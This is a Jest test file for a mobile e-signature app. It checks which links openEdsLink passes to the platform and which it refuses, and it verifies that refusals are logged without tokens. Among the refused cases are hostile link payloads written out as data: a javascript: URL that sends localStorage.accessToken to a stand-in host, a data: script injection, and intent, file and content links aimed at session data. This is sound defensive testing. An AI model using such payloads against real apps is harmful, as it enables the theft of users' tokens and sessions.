/*
 * Checks which links openEdsLink hands to the platform and which it turns away. Each case looks at
 * the double that records opened links and at the notice on screen; refusals are also checked in
 * the log.
 */
import { log } from '@/core/log';
import { openedLinksDouble } from '@/platform/links';
import { currentTopNotice, hideTopNotice } from '@/ui/notice';

import { EDS_LINK_REFUSED, openEdsLink } from './open_link';

// The opened links, the log and the notice are shared module state, so leftovers from one case
// would spoil the next.
beforeEach(() => {
  openedLinksDouble.length = 0;
  log.clear();
  hideTopNotice();
});

describe('openEdsLink', () => {
  // The upper-case scheme is accepted, and the link is passed on exactly as given.
  it.each([
    'https://mgovsign.demo.kz/mobile?order=o-1',
    'HTTPS://mgovsign.demo.kz/business?job=j-1',
    'egovmobile://sign?session=s-1',
    'egovbusiness://sign?session=s-1',
  ])('opens %s', (link) => {
    openEdsLink(link);
    expect(openedLinksDouble).toEqual([link]);
    expect(currentTopNotice()).toBeNull();
  });

  // The first column only names the case in the test's title.
  it.each([
    ['javascript:', 'javascript:fetch("//x.example?t="+localStorage.accessToken)'],
    ['file:', 'file:///data/data/kz.brisko/files/session.json?key=secret'],
    ['data:', 'data:text/html,<script>alert(1)</script>'],
    ['intent:', 'intent://scan/#Intent;scheme=zxing;package=com.evil;end'],
    ['content:', 'content://kz.brisko.files/outbox?token=abc'],
    ['http:', 'http://mgovsign.demo.kz/mobile?order=o-1'],
    ['a blank before the scheme', ' javascript:alert(1)'],
    ['a control character before the scheme', '\u0001https://mgovsign.demo.kz/x'],
    ['no link at all', 'mgovsign.demo.kz/mobile'],
  ])('refuses %s with a message and logs no query', (_name, link) => {
    openEdsLink(link);
    expect(openedLinksDouble).toEqual([]);
    expect(currentTopNotice()?.text).toBe(EDS_LINK_REFUSED);
    const logged = log.entries().filter((e) => e.where === 'eds.openLink');
    expect(logged).toHaveLength(1);
    // The pattern admits a scheme or "unreadable" and nothing more, so the tokens and keys in the
    // links above cannot reach the log.
    expect(logged[0].message).toMatch(/^link refused: ([a-z]+:|unreadable)$/);
  });

  // An absent link is not a refusal: no notice appears, unlike for a malformed one.
  it.each([null, undefined, ''])('does nothing for %p', (link) => {
    openEdsLink(link);
    expect(openedLinksDouble).toEqual([]);
    expect(currentTopNotice()).toBeNull();
  });
});
